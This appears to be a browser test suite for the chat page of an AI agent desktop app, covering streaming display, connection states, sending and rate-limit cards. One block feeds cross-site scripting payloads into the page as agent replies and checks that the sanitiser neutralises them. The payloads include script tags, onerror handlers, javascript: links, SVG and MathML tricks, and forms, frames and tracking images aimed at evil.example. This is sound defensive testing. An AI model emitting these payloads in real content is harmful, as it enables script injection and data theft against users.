// The chat page in real Chromium, as the ssh shape's main window shows it: the built page, the shell's
// bridge and checked channels, and a stand-in conversation that speaks for the agent.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { AgentEvent } from '../src/channels.js';
import { chatPage, type ChatPage } from './rig/chat-page.js';
import { reply } from './rig/replies.js';
import { pixelsOfPng } from './rig/screen.js';
import { until } from './rig/shell.js';

const CHAT = '0b9c3c5e-52a4-4f3e-9d0e-7a1b2c3d4e5f';
const PROJECT_LINE = '(Project "Farm": the door wrote this line, not the user. Before anything else, read ~/Documents/farm/NOTE.md — the project\'s note — and keep the project\'s files in ~/Documents/farm. It is no go for anything the note says waits on them.)';
const HISTORY: AgentEvent[] = [
  { type: 'user', message: { role: 'user', content: `${PROJECT_LINE}\n\nWhat is due?\nAttached file: /home/ivor/Documents/uploads/2026-12-30/120000-report.pdf\n[image]\n[image]` } },
  { type: 'assistant', uuid: 'a1', message: { id: 'h1', content: [{ type: 'text', text: '**Two things** are due:\n\n- the invoice\n- the parcel' }] } },
  { type: 'result', subtype: 'success', result: 'ok' },
];

const refused = new Set<string>();
let c: ChatPage;

beforeAll(async () => {
  c = await chatPage({ histories: { [CHAT]: HISTORY }, refuse: (text) => refused.delete(text) });
});
afterAll(() => c?.close());

const lastReply = () => c.page.locator('#column .msg-text').last();
const replies = () => c.page.locator('#column .msg-text').count();

const settled = () => c.page.waitForFunction(() => {
  const all = document.querySelectorAll('#column .msg-text');
  return all.length > 0 && !all[all.length - 1].classList.contains('streaming');
});

/** Plays a whole reply and waits until it is drawn finished, after the replies already there, and typed in up to `last`. */
async function played(events: AgentEvent[], last = ''): Promise<void> {
  const before = await replies();
  for (const event of events) c.event(event);
  await until(async () => (await replies()) > before);
  await settled();
  if (last) await c.page.waitForFunction((words) => [...document.querySelectorAll('#column .msg-text')].at(-1)?.textContent?.includes(words), last);
}

/** A fresh page with a new chat. */
async function fresh(): Promise<void> {
  await c.reload();
  await c.page.waitForFunction(() => document.querySelector('#column')?.classList.contains('live'));
}

describe('the page as it opens', () => {
  it('shows the empty chat in the agent\'s words, with no error, and says the agent is reachable once the list came', async () => {
    await c.page.waitForFunction(() => document.querySelector('.conn-words')?.textContent === 'Corvin · connected');
    const seen = await c.page.evaluate(() => ({
      empty: !document.getElementById('empty')!.hidden,
      head: document.querySelector('.empty-head')!.textContent,
      hint: (document.getElementById('input') as HTMLTextAreaElement).placeholder,
      conn: document.getElementById('conn')!.className,
      quiet: document.getElementById('app')!.classList.contains('quiet'),
      feed: document.getElementById('toggleFeed')!.title,
      lang: document.documentElement.lang,
    }));
    expect(seen).toEqual({ empty: true, head: 'Ask Corvin', hint: 'Message Corvin', conn: 'conn ok', quiet: true, feed: 'Activity · Ctrl+J', lang: 'en-GB' });
    expect(c.errors).toEqual([]);
  });

  it('keeps Quiet chat off only while the device keeps "0"', async () => {
    await c.page.evaluate(() => localStorage.setItem('lumiro.quiet', '0'));
    await c.reload();
    expect(await c.page.evaluate(() => document.getElementById('app')!.classList.contains('quiet'))).toBe(false);
    await c.page.evaluate(() => localStorage.removeItem('lumiro.quiet'));
    await c.reload();
    expect(await c.page.evaluate(() => document.getElementById('app')!.classList.contains('quiet'))).toBe(true);
  });
});

describe('the connection line', () => {
  // The chats list's first answer says the agent is reachable, over any state told before it came.
  beforeAll(async () => {
    await fresh();
    await c.page.waitForFunction(() => document.querySelector('.conn-words')?.textContent === 'Corvin · connected');
  });

  it.each([
    ['starting', { state: 'starting' }, 'conn busy', 'Waking Corvin…'],
    ['ready', { state: 'ready', sessionId: CHAT, model: 'opus' }, 'conn ok', 'Corvin · connected'],
    ['woken keeps the line', { state: 'woken' }, 'conn ok', 'Corvin · connected'],
    ['closed with 0', { state: 'closed', code: 0, signal: null }, 'conn', 'Corvin · idle'],
    ['closed with another code', { state: 'closed', code: 255, signal: null }, 'conn bad', 'Lost Corvin · your next message reconnects'],
    ['closed by a signal', { state: 'closed', code: null, signal: 'SIGKILL' }, 'conn bad', 'Lost Corvin · your next message reconnects'],
    ['closed while the door retries', { state: 'closed', code: 1, retrying: true }, 'conn bad', 'Lost Corvin · reconnecting…'],
  ])('%s', async (_, state, cls, words) => {
    c.state(state);
    await c.page.waitForFunction(([w, k]) => document.querySelector('.conn-words')?.textContent === w && document.getElementById('conn')?.className === k, [words, cls]);
  });
});

type Seen = { tags: string[]; attrs: string[]; hrefs: string[]; text: string };
// The runs a streaming reply keeps its blocks in are the page's own: their class, and the typing's and the caret's marks.
const inspect = () => lastReply().evaluate((node): Seen => {
  const ownRun = (e: Element) => e.parentElement === node && e.localName === 'div' && e.className === 'blocks'
    && e.getAttributeNames().every((name) => ['class', 'data-unseen', 'data-caret'].includes(name));
  // The page's own row of actions under a finished answer is none of the reply's.
  const ownRow = (e: Element) => e.closest('.msg-text > .acts-row') !== null;
  const all = [...node.querySelectorAll('*')].filter((e) => !ownRun(e) && !ownRow(e));
  const words = node.cloneNode(true) as Element;
  words.querySelector(':scope > .acts-row')?.remove();
  return {
    tags: all.map((e) => e.localName),
    attrs: all.flatMap((e) => [...e.attributes].map((a) => a.name)),
    hrefs: all.filter((e) => e.hasAttribute('href')).map((e) => e.getAttribute('href') ?? ''),
    text: words.textContent ?? '',
  };
});

const FORBIDDEN_TAGS = ['script', 'style', 'img', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'option', 'dialog', 'label', 'svg', 'math', 'base', 'meta', 'link', 'noscript'];
const OWN_MARKS = ['data-unseen', 'data-caret', 'data-th', 'data-cols', 'data-wrap', 'data-narrow', 'data-diagram', 'data-failed'];

describe('the streaming caret', () => {
  beforeAll(fresh);
  // The caret's colour, --lime-deep of the light look.
  const LIME = [0x67, 0x9a, 0x12];
  const lime = ([r, g, b]: readonly number[]) => Math.abs(r - LIME[0]) + Math.abs(g - LIME[1]) + Math.abs(b - LIME[2]) < 60;

  it.each([
    ['a paragraph after another', ['The first paragraph of it.\n\nThe second one ', 'ends right here']],
    ['a list', ['What is due:\n\n- the invoice\n- the parcel ', 'on Friday']],
  ])('stands right after the last word, on its line: %s', async (_, chunks) => {
    const r = reply(chunks);
    for (const event of [...r.start, ...r.deltas]) c.event(event);
    const end = chunks.at(-1)!;
    await c.page.waitForFunction((words) => {
      const node = [...document.querySelectorAll('#column .msg-text')].at(-1);
      return node?.classList.contains('streaming') && node.textContent?.includes(words);
    }, end);
    // The last word's box, in the reply's own box.
    const seen = await lastReply().evaluate((node) => {
      const box = node.getBoundingClientRect();
      const walker = document.createTreeWalker(node, NodeFilter.SHOW_TEXT);
      let last: Text | null = null;
      for (let n = walker.nextNode(); n; n = walker.nextNode()) if ((n as Text).data.trim()) last = n as Text;
      const range = document.createRange();
      range.selectNodeContents(last!);
      const word = [...range.getClientRects()].at(-1)!;
      return { width: box.width, right: word.right - box.left, top: word.top - box.top, bottom: word.bottom - box.top };
    });
    const shot = pixelsOfPng(await lastReply().screenshot({ animations: 'disabled' }));
    const scale = shot.width / seen.width;
    const found = { left: Infinity, top: Infinity, bottom: -Infinity };
    for (let y = 0; y < shot.height; y++) {
      for (let x = 0; x < shot.width; x++) {
        if (!lime(shot.at(x, y))) continue;
        found.left = Math.min(found.left, x);
        found.top = Math.min(found.top, y);
        found.bottom = Math.max(found.bottom, y);
      }
    }
    const middle = (found.top + found.bottom) / 2 / scale;
    expect(found.left / scale).toBeGreaterThanOrEqual(seen.right);
    expect(found.left / scale).toBeLessThan(seen.right + 8);
    expect(middle).toBeGreaterThan(seen.top);
    expect(middle).toBeLessThan(seen.bottom);
    for (const event of r.done) c.event(event);
    await settled();
  });
});

describe('a hostile reply renders with nothing of it live', () => {
  beforeAll(fresh);

  it.each([
    ['a script', '<script>window.__pwned = 1</script>Hi'],
    ['an event handler', '<img src="x" onerror="window.__pwned = 1">Hi'],
    ['a Markdown javascript link', '[press me](javascript:window.__pwned=1)'],
    ['a javascript link in mixed case', '<a href="jAvAsCrIpT:window.__pwned=1">x</a>'],
    ['a data link', '<a href="data:text/html,&lt;script&gt;window.__pwned=1&lt;/script&gt;">x</a>'],
    ['a cover dressed as the page', '<div style="position:fixed;inset:0;background:red" class="update" id="toast" onclick="window.__pwned=1">Allow</div>'],
    ['frames', '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
    ['a form and its controls', '<form action="https://evil.example/"><input name="card"><button formaction="javascript:window.__pwned=1">Send</button><select><option>1</option></select><textarea>t</textarea><label>l</label></form>'],
    ['SVG tricks', '<svg onload="window.__pwned=1"><script>window.__pwned=1</script><a xlink:href="javascript:window.__pwned=1"><text>x</text></a><foreignObject><img src=x onerror="window.__pwned=1"></foreignObject></svg>'],
    ['a MathML parsing trick', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
    ['a disclosure that runs on opening', '<details open ontoggle="window.__pwned=1"><summary>s</summary>d</details>'],
    ['a style sheet', '<style>body { display: none }</style>Hi'],
    ['a dialog and a noscript trick', '<dialog open>Allow?</dialog><noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
    ['plug-ins, a base address and a refresh', '<object data="x"></object><embed src="x"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a Markdown picture that would call home', '![x](https://evil.example/track.png)'],
    ['markup inside a diagram block', '```mermaid\ngraph TD; A["<img src=x onerror=window.__pwned=1>"]\n```'],
  ])('%s', async (_, text) => {
    const r = reply([text.slice(0, 9), text.slice(9)]);
    const before = await replies();
    for (const event of [...r.start, ...r.deltas]) c.event(event);
    await until(async () => (await replies()) > before);
    await c.page.waitForFunction(() => [...document.querySelectorAll('#column .msg-text')].at(-1)?.classList.contains('streaming'));
    const streaming = await inspect();
    for (const event of r.done) c.event(event);
    await settled();
    const finished = await inspect();
    await c.page.waitForTimeout(150);
    for (const seen of [streaming, finished]) {
      expect(seen.tags.filter((tag) => FORBIDDEN_TAGS.includes(tag))).toEqual([]);
      expect(seen.attrs.filter((name) => /^on|^(style|class|id|srcdoc|formaction|action|src|xlink:href)$/.test(name))).toEqual([]);
      expect(seen.attrs.filter((name) => name.startsWith('data-') && !OWN_MARKS.includes(name))).toEqual([]);
      expect(seen.hrefs.filter((href) => !/^(https?:|mailto:)/.test(href))).toEqual([]);
    }
    const page = await c.page.evaluate(() => ({
      pwned: (window as { __pwned?: unknown }).__pwned ?? null,
      body: getComputedStyle(document.body).display,
      frames: document.querySelectorAll('iframe, object, embed').length,
      base: document.querySelectorAll('base').length,
    }));
    expect(page).toEqual({ pwned: null, body: 'block', frames: 0, base: 0 });
  });

  it('keeps a safe link\'s address, and a press on it opens the device\'s browser, never the page', async () => {
    const r = reply(['See [the shop](https://example.com/shop) for more.']);
    await played([...r.start, ...r.deltas, ...r.done]);
    const link = lastReply().locator('a');
    await link.waitFor();
    expect(await link.getAttribute('href')).toBe('https://example.com/shop');
    const url = c.page.url();
    await link.click();
    await until(() => c.t.platform.recorded.opened.includes('https://example.com/shop'));
    expect(c.page.url()).toBe(url);
  });

  it('keeps a diagram block as its placeholder, and a block named like an inherited name as code', async () => {
    const r = reply(['```mermaid\ngraph TD; A-->B\n```\n\n```constructor\nplain\n```']);
    await played([...r.start, ...r.deltas, ...r.done], 'plain');
    const blocks = await lastReply().evaluate((node) => [...node.querySelectorAll('pre')].map((pre) => [pre.getAttribute('data-diagram'), pre.textContent?.trim()]));
    expect(blocks).toEqual([['mermaid', 'graph TD; A-->B'], [null, 'plain']]);
  });

  it('never shows Show me\'s pointer tag, also while it is still arriving', async () => {
    const r = reply(['It is the blue button. ', '[POINT:640,360', ':Settings]']);
    const before = await replies();
    for (const event of [...r.start, ...r.deltas.slice(0, 2)]) c.event(event);
    await until(async () => (await replies()) > before && (await lastReply().evaluate((node) => (window as unknown as { lumiroDebug(): { state: { items: { text?: string }[] } } }).lumiroDebug().state.items.at(-1)?.text?.includes('[POINT') && node.textContent?.includes('blue button'))));
    expect((await inspect()).text).not.toContain('POINT');
    for (const event of [...r.deltas.slice(2), ...r.done]) c.event(event);
    await settled();
    expect((await inspect()).text.trim()).toBe('It is the blue button.');
  });
});

describe('a reply while it streams', () => {
  beforeAll(fresh);

  it('keeps its finished blocks as they are and builds again only the block that grows', async () => {
    const r = reply(['First paragraph.\n\n', 'Second ', 'paragraph grows', ' and grows.']);
    const before = await replies();
    for (const event of [...r.start, ...r.deltas.slice(0, 2)]) c.event(event);
    await until(async () => (await replies()) > before && (await lastReply().locator('p').count()) === 2);
    await lastReply().evaluate((node) => node.querySelectorAll('p').forEach((p, i) => ((p as unknown as { mark: number }).mark = i + 1)));
    for (const event of r.deltas.slice(2)) c.event(event);
    await c.page.waitForFunction(() => (window as unknown as { lumiroDebug(): { state: { items: { text?: string }[] } } }).lumiroDebug().state.items.at(-1)?.text?.endsWith('and grows.'));
    await until(() => lastReply().evaluate((node) => node.querySelectorAll('p')[1] && !(node.querySelectorAll('p')[1] as unknown as { mark?: number }).mark));
    const marks = await lastReply().evaluate((node) => [...node.querySelectorAll('p')].map((p) => (p as unknown as { mark?: number }).mark ?? 0));
    expect(marks).toEqual([1, 0]);
    for (const event of r.done) c.event(event);
    await settled();
  });

  it('draws a hundred deltas that come between two frames once', async () => {
    const words = Array.from({ length: 100 }, (_, i) => `w${i} `);
    const r = reply(['Counting: ', ...words]);
    const before = await replies();
    for (const event of [...r.start, r.deltas[0]]) c.event(event);
    await until(async () => (await replies()) > before && (await lastReply().locator('p').count()) === 1);
    await lastReply().evaluate((node) => {
      const added: string[] = [];
      new MutationObserver((records) => records.forEach((record) => record.addedNodes.forEach((n) => added.push(n.nodeName)))).observe(node, { childList: true, subtree: true });
      (window as unknown as { added: string[] }).added = added;
    });
    await c.burst(r.deltas.slice(1));
    await c.page.waitForFunction(() => (window as unknown as { lumiroDebug(): { state: { items: { text?: string }[] } } }).lumiroDebug().state.items.at(-1)?.text?.endsWith('w99 '));
    // Read once the last word is drawn, however many frames this machine took to type it in.
    await c.page.waitForFunction(() => [...document.querySelectorAll('#column .msg-text')].at(-1)?.textContent?.includes('w99'));
    const added = await c.page.evaluate(() => (window as unknown as { added: string[] }).added);
    expect(added.filter((name) => name === 'P')).toEqual(['P']);
    for (const event of r.done) c.event(event);
    await settled();
  });

  it('types itself in at the word pace, and shows whole once typed', async () => {
    const text = 'One two three four five six seven eight nine ten eleven twelve.';
    const r = reply([text]);
    // The words the new reply shows as it types in, noted by the page, however slowly this machine looks.
    const before = await c.page.evaluate(() => {
      const w = window as unknown as { shown: string[]; noting: MutationObserver };
      w.shown = [];
      const was = document.querySelectorAll('#column .msg-text').length;
      (w.noting = new MutationObserver(() => {
        const all = document.querySelectorAll('#column .msg-text');
        if (all.length > was) w.shown.push(all[all.length - 1].textContent ?? '');
      })).observe(document.getElementById('column')!, { childList: true, subtree: true, characterData: true });
      return was;
    });
    for (const event of [...r.start, ...r.deltas]) c.event(event);
    await until(async () => (await replies()) > before);
    await c.page.waitForFunction((all) => [...document.querySelectorAll('#column .msg-text')].at(-1)?.textContent === all, text);
    const shown = await c.page.evaluate(() => {
      const w = window as unknown as { shown: string[]; noting: MutationObserver };
      w.noting.disconnect();
      return w.shown;
    });
    expect(shown[0].length).toBeLessThan(text.length);
    expect(shown.filter((words) => !text.startsWith(words.trimEnd()))).toEqual([]);
    for (const event of r.done) c.event(event);
    await settled();
  });

  it('never takes back words a reply showed whole under less motion when motion comes back mid-reply', async () => {
    const first = 'These words showed whole at once, under less motion.';
    const r = reply([first, ' Then motion came back', ' and more words arrived.']);
    await c.page.evaluate(() => void (document.documentElement.dataset.motion = 'less'));
    const before = await replies();
    for (const event of [...r.start, r.deltas[0]]) c.event(event);
    await until(async () => (await replies()) > before && (await lastReply().textContent())?.trim() === first);
    await lastReply().evaluate((node) => {
      const w = window as unknown as { fewest: number };
      w.fewest = node.textContent?.length ?? 0;
      new MutationObserver(() => void (w.fewest = Math.min(w.fewest, node.textContent?.length ?? 0))).observe(node, { childList: true, subtree: true, characterData: true });
      delete document.documentElement.dataset.motion;
    });
    for (const event of r.deltas.slice(1)) c.event(event);
    await c.page.waitForFunction((all) => [...document.querySelectorAll('#column .msg-text')].at(-1)?.textContent?.trim() === all, r.deltas.map((d) => (d as { event: { delta: { text: string } } }).event.delta.text).join(''));
    expect(await c.page.evaluate(() => (window as unknown as { fewest: number }).fewest)).toBeGreaterThanOrEqual(first.length);
    for (const event of r.done) c.event(event);
    await settled();
  });
});

describe('a chat that comes back', () => {
  it('opens the chat and its draft of a reload the page made itself, drawn whole at once', async () => {
    await c.page.evaluate((chat) => localStorage.setItem('lumiro:return', JSON.stringify({ chat, draft: 'half a thought', at: Date.now() })), CHAT);
    await c.reload();
    await c.page.waitForFunction(() => document.querySelectorAll('#column .msg-user, #column .msg-text').length === 2);
    const seen = await c.page.evaluate(() => ({
      draft: (document.getElementById('input') as HTMLTextAreaElement).value,
      kept: localStorage.getItem('lumiro:return'),
      unseen: document.querySelectorAll('#column [data-unseen]').length,
      reply: (() => {
        // The reply as drawn, without the page's own row of actions under it.
        const drawn = document.querySelector('#column .msg-text')!.cloneNode(true) as Element;
        drawn.querySelector(':scope > .acts-row')?.remove();
        return drawn.innerHTML.replace(/\s+/g, ' ').trim();
      })(),
      empty: document.getElementById('empty')!.hidden,
    }));
    expect(seen).toEqual({ draft: 'half a thought', kept: null, unseen: 0, reply: '<p><strong>Two things</strong> are due:</p> <ul> <li>the invoice</li> <li>the parcel</li> </ul>', empty: true });
    expect(c.opened.at(-1)).toBe(CHAT);
  });

  it('draws the person\'s message as its words, with its files, pictures and project as tags', async () => {
    const user = c.page.locator('#column .msg-user').first();
    expect(await user.locator('.user-text').textContent()).toBe('What is due?');
    expect(await user.locator('.msg-tags .k-tag').allTextContents()).toEqual(['Project: Farm', '2 pictures', 'report.pdf']);
  });

  it('copies the message\'s own words', async () => {
    await c.page.locator('#column .msg-user').first().hover();
    await c.page.locator('#column .msg-user .acts-row button', { hasText: 'Copy' }).click();
    await c.page.waitForFunction(() => document.querySelector('#toast .toast-words')?.textContent === 'Copied');
    await c.page.context().grantPermissions(['clipboard-read'], { origin: new URL(c.page.url()).origin });
    expect(await c.page.evaluate(() => Clipboard.prototype.readText.call(navigator.clipboard))).toBe('What is due?');
  });

  it('ignores a return record older than two minutes and opens a new chat', async () => {
    await c.page.evaluate((chat) => localStorage.setItem('lumiro:return', JSON.stringify({ chat, draft: 'old', at: Date.now() - 180_000 })), CHAT);
    const opens = c.opened.length;
    await c.reload();
    await c.page.waitForFunction(() => !document.getElementById('empty')!.hidden);
    await until(() => c.opened.length > opens);
    expect(c.opened.at(-1)).toBeNull();
    expect(await c.page.evaluate(() => [(document.getElementById('input') as HTMLTextAreaElement).value, localStorage.getItem('lumiro:return')])).toEqual(['', null]);
  });
});

describe('sending', () => {
  beforeAll(fresh);
  const lastUser = () => c.page.locator('#column .msg-user').last();

  it('sends the box\'s words from Send, draws them at once and empties the box', async () => {
    await c.page.fill('#input', '  Hello there  ');
    await c.page.click('#send');
    await until(() => c.sent.at(-1)?.text === 'Hello there');
    await expect.poll(() => lastUser().locator('.user-text').textContent()).toBe('Hello there');
    expect(await c.page.inputValue('#input')).toBe('');
    c.event({ type: 'result', subtype: 'success', result: '' });
  });

  it('sends nothing for an empty box', async () => {
    const count = c.sent.length;
    await c.page.fill('#input', '   ');
    await c.page.click('#send');
    await c.page.waitForTimeout(200);
    expect(c.sent.length).toBe(count);
  });

  it('shows a failed send in the chat, and its Try again sends that message, not a later one', async () => {
    refused.add('A message that fails');
    await c.page.fill('#input', 'A message that fails');
    await c.page.click('#send');
    const card = c.page.locator('#column .notice.error').last();
    await card.waitFor();
    expect(await card.locator('.notice-text').textContent()).toBe('the link to the box dropped');
    await c.page.fill('#input', 'A later message');
    await c.page.click('#send');
    await until(() => c.sent.at(-1)?.text === 'A later message');
    c.event({ type: 'result', subtype: 'success', result: '' });
    await c.page.waitForFunction(() => !(window as unknown as { lumiroDebug(): { state: { busy: boolean } } }).lumiroDebug().state.busy);
    await card.locator('button', { hasText: 'Try again' }).click();
    await until(() => c.sent.at(-1)?.text === 'A message that fails');
    c.event({ type: 'result', subtype: 'success', result: '' });
  });

  it('says so when the session ended before it answered, with Try again', async () => {
    await c.page.fill('#input', 'Are you there?');
    await c.page.click('#send');
    await until(() => c.sent.at(-1)?.text === 'Are you there?');
    c.state({ state: 'closed', code: 0, signal: null });
    const card = c.page.locator('#column .notice.error', { hasText: 'Corvin ended the session before answering.' });
    await card.waitFor();
    await card.locator('button', { hasText: 'Try again' }).click();
    await until(() => c.sent.filter((m) => m.text === 'Are you there?').length === 2);
    c.event({ type: 'result', subtype: 'success', result: '' });
  });

  it('takes Quick Entry\'s question into a new chat, and while a turn runs into that chat', async () => {
    const opens = c.opened.length;
    c.t.shell.calls.send('quick', 'From Quick Entry', null, null);
    await until(() => c.sent.at(-1)?.text === 'From Quick Entry');
    expect(c.opened.slice(opens)).toEqual([null]);
    await lastUser().filter({ hasText: 'From Quick Entry' }).waitFor();
    c.t.shell.calls.send('quick', 'Another thought', null, null);
    await until(() => c.sent.at(-1)?.text === 'Another thought');
    await c.page.waitForFunction(() => document.querySelector('#toast .toast-words')?.textContent === 'Added to the chat Corvin is working in');
    expect(c.opened.slice(opens)).toEqual([null]);
    c.event({ type: 'result', subtype: 'success', result: '' });
  });

  it('sends a message written while its chat is still opening after the chat\'s history, and its turn runs', async () => {
    c.historyMs = 700;
    try {
      await c.page.evaluate((chat) => localStorage.setItem('lumiro:return', JSON.stringify({ chat, draft: 'Sent while it opens', at: Date.now() })), CHAT);
      await c.reload();
      await c.page.click('#send');
      await until(() => c.sent.at(-1)?.text === 'Sent while it opens');
      await c.page.waitForFunction(() => document.querySelectorAll('#column .msg-user, #column .msg-text').length === 3);
      const seen = await c.page.evaluate(() => ({
        lines: [...document.querySelectorAll('#column .msg-user, #column .msg-text')].map((n) => (n.querySelector('.user-text') ?? n).textContent?.trim().split('\n')[0]),
        busy: (window as unknown as { lumiroDebug(): { state: { busy: boolean } } }).lumiroDebug().state.busy,
      }));
      expect(seen).toEqual({ lines: ['What is due?', 'Two things are due:', 'Sent while it opens'], busy: true });
    } finally {
      c.historyMs = 0;
    }
    c.event({ type: 'result', subtype: 'success', result: '' });
  });
});

describe('the chat\'s other lines', () => {
  beforeAll(fresh);

  it.each([
    ['nothing new', 'approve.', 'Memory check · nothing new to save'],
    ['nothing said', '', 'Memory check · nothing new to save'],
    ['a verdict and its sentence', 'block: Saved the new supplier.', 'Memory check · Saved the new supplier.'],
    ['only the first line', '\nKept two notes\nand more', 'Memory check · Kept two notes'],
    ['a word that only begins like a verdict', 'blockchain notes added', 'Memory check · blockchain notes added'],
  ])('the memory review after an answer: %s', async (_, said, line) => {
    const id = `hook-${Math.random()}`;
    c.event({ type: 'user', message: { role: 'user', content: 'Stop hook feedback: review what you learned' } });
    c.event({ type: 'assistant', message: { id, content: [{ type: 'text', text: said }] } });
    c.event({ type: 'result', subtype: 'success', result: '' });
    await c.page.locator('#column .notice.hook').last().filter({ hasText: line }).waitFor();
  });

  it('hides a thinking block whose words the model kept to itself', async () => {
    c.event({ type: 'assistant', message: { id: 'th1', content: [{ type: 'thinking', thinking: '' }, { type: 'text', text: 'Done thinking.' }] } });
    await c.page.locator('#column .msg-text', { hasText: 'Done thinking.' }).waitFor();
    expect(await c.page.locator('#column details.thinking').last().evaluate((node) => (node as HTMLElement).hidden)).toBe(true);
  });

  it.each([
    ['with its reset in two hours', { status: 'rejected', rateLimitType: 'five_hour', resetsAt: 7200 }, 'Corvin has used the 5-hour allowance of your plan', /^Back in 2 h 0 min · \d\d:\d\d$/],
    ['of the week, its reset two days away', { status: 'rejected', rateLimitType: 'seven_day', resetsAt: 2 * 86_400 + 60 }, 'Corvin has used this week’s allowance of your plan', /^Back in 2 d 0 h · \w{3} \d\d:\d\d$/],
    ['whose reset has passed', { status: 'rejected', rateLimitType: 'five_hour', resetsAt: -10 }, 'Corvin can think again', /^The allowance has reset\.$/],
    ['with no reset time', { status: 'rejected', rateLimitType: 'seven_day_opus' }, 'Corvin has used this week’s allowance of your plan', /^He’ll be back when it resets\.$/],
  ])('the allowance card %s', async (_, info, head, line) => {
    const resetsAt = 'resetsAt' in info ? Math.floor(Date.now() / 1000) + (info.resetsAt as number) : undefined;
    c.event({ type: 'rate_limit_event', rate_limit_info: { ...info, resetsAt } });
    const card = c.page.locator('#column .limit').last();
    await card.locator('.limit-head', { hasText: head }).waitFor();
    expect(await card.locator('.limit-line').textContent()).toMatch(line);
  });

  it('counts the allowance down every second, and says when it has reset', async () => {
    c.event({ type: 'rate_limit_event', rate_limit_info: { status: 'rejected', rateLimitType: 'five_hour', resetsAt: Math.floor(Date.now() / 1000) + 2 } });
    const card = c.page.locator('#column .limit').last();
    await card.locator('.limit-head', { hasText: 'Corvin has used the 5-hour allowance of your plan' }).waitFor();
    await card.locator('.limit-head', { hasText: 'Corvin can think again' }).waitFor({ timeout: 6000 });
    expect(await card.locator('.limit-line').textContent()).toBe('The allowance has reset.');
  });

  it('fits a table: cards of a wide one in a narrow answer, its words whole while they fit', async () => {
    const wide = '| Name | Qty | Price | Due | Notes |\n|---|---|---|---|---|\n| Seeds | 4 | 12 € | Monday | Fragile |\n';
    const long = `| Part | Code |\n|---|---|\n| One | ${'x'.repeat(400)} |\n`;
    const r = reply([`${wide}\n${long}\n| A | B |\n|---|---|\n| 1 | 2 |\n`]);
    // The drawn look's works card keeps its own width whatever the window's: the person widens it.
    const cardWidth = (w: string) => c.page.evaluate((to) => void (document.querySelector<HTMLElement>('.app > .main')!.style.width = to), w);
    await cardWidth('1000px');
    await played([...r.start, ...r.deltas, ...r.done], 'Fragile');
    const marks = () => lastReply().evaluate((node) => ({
      narrow: node.hasAttribute('data-narrow'),
      tables: [...node.querySelectorAll('table')].map((t) => [t.getAttribute('data-cols'), t.getAttribute('data-wrap')]),
      th: [...node.querySelectorAll('td')].slice(0, 5).map((td) => td.getAttribute('data-th')),
      head: getComputedStyle(node.querySelector('thead')!).display,
    }));
    await until(async () => (await marks()).tables[1][1] === 'any');
    expect(await marks()).toEqual({
      narrow: false,
      tables: [['wide', null], [null, 'any'], [null, null]],
      th: ['Name', 'Qty', 'Price', 'Due', 'Notes'],
      head: 'table-header-group',
    });
    await cardWidth('');
    await until(async () => (await marks()).narrow);
    expect((await marks()).head).toBe('none');
    await cardWidth('1000px');
    await until(async () => !(await marks()).narrow);
    await cardWidth('');
  });
});

describe('the chats list', () => {
  it('says on the connection line when the list cannot be read, and that it reconnects', async () => {
    c.listFails = 'ssh: connect to host vps port 22: Connection refused';
    await c.reload();
    try {
      await c.page.waitForFunction(() => document.getElementById('conn')!.className === 'conn bad');
      expect(await c.page.locator('.conn-words').textContent()).toBe("Can't reach Corvin: ssh: connect to host vps port 22: Connection refused");
      expect(await c.page.locator('#sessions .list-note').textContent()).toBe('Reconnects when you are back online.');
      // Every word of the reason shows, inside the sidebar.
      const fits = await c.page.evaluate(() => {
        const words = document.querySelector('.conn-words')!;
        const side = document.querySelector('.side')!.getBoundingClientRect();
        const range = document.createRange();
        range.selectNodeContents(words);
        const text = range.getBoundingClientRect();
        return { inside: text.left >= side.left && text.right <= side.right, cut: words.scrollWidth > words.clientWidth };
      });
      expect(fits).toEqual({ inside: true, cut: false });
    } finally {
      c.listFails = null;
    }
  });
});
